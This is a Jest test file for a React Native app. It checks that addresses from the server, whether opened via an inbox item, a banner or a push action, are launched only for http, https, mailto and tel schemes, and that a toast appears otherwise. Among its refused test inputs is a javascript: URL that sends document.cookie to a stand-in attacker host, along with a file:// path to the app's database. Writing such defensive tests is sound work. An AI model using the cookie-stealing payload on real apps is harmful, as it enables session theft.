// Every way an address from the server reaches the phone's other apps (a tapped inbox item, a
// tapped banner, an opened push message) lets through web, mail and phone links only.
import { fireEvent, render, screen } from '@testing-library/react-native';

import '../shell_services';
import { handleNotifyItem } from './action_router';
import { MBannerAd } from '../../models/m_banner_ad';
import { MNotifications } from '../../models/m_notifications';
import { MString } from '../../models/m_string';
import { HomeBanners } from '../../pages/home/home_banners';
import {
  liveNotificationListPages,
  NotificationListState,
} from '../../pages/notifications/notification_list_state';
import { urlLauncher } from '../../platform/url_launcher';
import { installFakeApi } from '../../test_utils/fake_api';
import { R } from '../../core/r';
import { SharedPrefManager } from '../../core/shared_pref_manager';

/**
 * The refusal toast takes its text from these strings, so the same object is given to `R.strings`
 * and used in the expectation.
 */
const vi = MString.fromJson(require('../../../assets/localization/vi.json'));
const api = installFakeApi();
const context = { routeKey: 'page.1' };
/**
 * A press on a banner returns no promise to wait for. Five turns of the timer queue let the
 * asynchronous steps behind it finish before the checks.
 */
const settle = async () => {
  for (let i = 0; i < 5; i++) await new Promise((resolve) => setTimeout(resolve, 0));
};

const opened = (address: string) =>
  new MNotifications({ id: 9, action: 'OPEN_URL', payload: address, directAction: true, title: 'Tin mới' });

/** Each way in: it gets the address as the server sent it and hands it on as the app does. */
const PATHS: [string, (address: string) => Promise<void>][] = [
  [
    'an inbox item',
    (address) =>
      new NotificationListState(liveNotificationListPages(context)).openNotification(opened(address)),
  ],
  [
    'a banner',
    async (address) => {
      const banner = new MBannerAd(1, undefined, undefined, 'https://cdn.example/b.png', 'OPEN_URL', address);
      render(<HomeBanners banners={[banner]} context={context} testID="home.banners" style={{}} />);
      fireEvent.press(screen.getByTestId('home.banners.item.0'));
    },
  ],
  ['a push action', async (address) => handleNotifyItem(opened(address))],
];

/**
 * The flag tells whether the address may be handed to the phone. The four refused ones use a
 * script, file, intent and app-specific scheme; the four accepted ones are web, mail and phone
 * links.
 */
const ADDRESSES: [string, boolean][] = [
  ['javascript:fetch("//evil.example/?"+document.cookie)', false],
  ['file:///data/data/vn.ombrix.sarvex.nerin/databases/app.db', false],
  ['intent://scan/#Intent;scheme=zxing;package=com.example;end', false],
  ['zalo://conversation?phone=0912345678', false],
  ['http://nerinsarvex.edu.vn/tin-tuc', true],
  ['https://nerinsarvex.edu.vn/tuyen-sinh', true],
  ['mailto:vanphong@nerinsarvex.edu.vn', true],
  ['tel:02838123456', true],
];

/**
 * Three ways in times eight addresses give 24 cases. The function comes last in the tuple because
 * the test title prints just the first three values.
 */
const CASES = PATHS.flatMap(([path, open]) =>
  ADDRESSES.map(([address, launched]) => [path, address, launched, open] as const),
);

let launch: jest.SpyInstance;

beforeEach(async () => {
  R.strings = vi;
  SharedPrefManager._resetForTests();
  await SharedPrefManager.initialize();
  // The phone claims it can open anything, so a refusal in these tests must come from the app's
  // own check of the scheme.
  jest.spyOn(urlLauncher, 'canLaunchUrl').mockResolvedValue(true);
  launch = jest.spyOn(urlLauncher, 'launchUrl').mockResolvedValue(true);
});
// Restoring drops the spies, so the next test's `launch` starts with no recorded calls.
afterEach(() => jest.restoreAllMocks());

describe('addresses from the server', () => {
  it.each(CASES)('%s with %s: launched %p', async (_path, address, launched, open) => {
    await open(address);
    await settle();
    if (launched) {
      // Exactly one launch, with the address unchanged as its sole argument.
      expect(launch.mock.calls).toEqual([[address]]);
      expect(api.toastTexts()).toEqual([]);
    } else {
      expect(launch).not.toHaveBeenCalled();
      // A refused address is not dropped silently: the user gets one general error toast.
      expect(api.toastTexts()).toEqual([vi.errorOccurred]);
    }
  });
});
